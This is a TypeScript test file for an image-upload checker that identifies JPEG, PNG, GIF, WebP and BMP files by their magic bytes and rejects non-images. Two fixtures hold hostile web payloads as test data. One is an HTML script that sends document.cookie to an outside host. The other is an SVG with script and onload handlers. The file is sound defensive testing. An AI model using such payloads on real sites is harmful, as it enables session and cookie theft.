import { afterEach, describe, expect, test } from 'vitest';
import { checkPicture, pictureTypeOf, setPictureDecoder, uploadTypeOf } from './picture_check';

afterEach(() => setPictureDecoder(undefined));

const bytes = (...parts: Array<string | number[]>) =>
  new Uint8Array(parts.flatMap((p) => (typeof p === 'string' ? [...p].map((c) => c.charCodeAt(0)) : p)));

// The first bytes of each kind, as the files start.
const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0, 0, 16], 'JFIF');
const PNG = bytes('\x89PNG\r\n\x1a\n', [0, 0, 0, 13], 'IHDR');
const BMP = bytes('BM', [0x46, 0, 0, 0, 0, 0, 0, 0, 0x36, 0, 0, 0, 40, 0, 0, 0]);
const HTML = bytes('<!doctype html><html><body><script>fetch("//x.cn/"+document.cookie)</script>');
const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(2)</script></svg>');
const TEXT = bytes('x'.repeat(150_000));

test.each([
  ['a JPEG', JPEG, 'image/jpeg'],
  ['a PNG', PNG, 'image/png'],
  ['a GIF', bytes('GIF89a', [1, 0, 1, 0]), 'image/gif'],
  ['a WebP', bytes('RIFF', [0, 0, 0, 0], 'WEBPVP8 '), 'image/webp'],
  ['a BMP', BMP, 'image/bmp'],
  ['an empty file', bytes(), undefined],
  ['an HTML page with a script', HTML, undefined],
  ['an SVG with a script', SVG, undefined],
  ['150 KB of text', TEXT, undefined],
  ['text that starts like a BMP', bytes('BMW 7系 维修记录：发动机、变速箱'), undefined],
  ['a JPEG marker cut short', bytes([0xff, 0xd8]), undefined],
  ['a RIFF that is a sound', bytes('RIFF', [0, 0, 0, 0], 'WAVEfmt '), undefined],
])('%s is %s by its bytes', (_what, head, type) => {
  expect(pictureTypeOf(head)).toBe(type);
  expect(uploadTypeOf(head)).toBe(type ?? 'application/octet-stream');
});

describe('checkPicture', () => {
  const asked: number[] = [];
  const decoder = (ok: boolean) => ({
    decodes: async (b: Blob) => {
      asked.push(b.size);
      return ok;
    },
  });

  test.each([
    ['a picture that decodes', JPEG, true, 'image/jpeg'],
    ['a picture that does not', PNG, false, undefined],
  ])('%s: %s', async (_what, head, decodes, type) => {
    setPictureDecoder(decoder(decodes));
    expect(await checkPicture(new Blob([head as BlobPart]))).toBe(type);
  });

  test('what is no picture by its bytes is never handed to the decoder, whatever its size', async () => {
    asked.length = 0;
    setPictureDecoder(decoder(true));
    for (const b of [bytes(), HTML, SVG, TEXT]) expect(await checkPicture(new Blob([b as BlobPart]))).toBeUndefined();
    expect(asked).toEqual([]);
  });
});
